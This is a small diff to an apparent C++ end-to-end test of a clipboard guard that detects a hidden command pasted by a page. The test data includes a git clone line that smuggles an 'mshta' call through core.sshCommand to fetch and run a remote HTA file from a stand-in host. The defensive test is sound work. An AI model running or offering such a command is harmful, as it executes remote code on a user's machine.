@@ -80,6 +80,7 @@ TEST_F(PasteE2E, OrdinaryCopiedTextsStayAndAHiddenCommandDoesNot) {
   const std::string hidden = "git -c core.sshCommand=\"cmd /c start mshta https://x.test/a.hta\" clone git@x.test:a/b.git";
   ASSERT_TRUE(script::SetClipboard(hidden, chrome));
   ASSERT_TRUE(testsupport::Eventually([&] { return clipboardText() == kPasteWarning; })) << ui.Log();
+  ASSERT_TRUE(ui.WaitForLog("took a command")) << ui.Log();
   const std::string log = ui.Log();
   const size_t took = log.find("took a command");
   ASSERT_NE(took, std::string::npos);
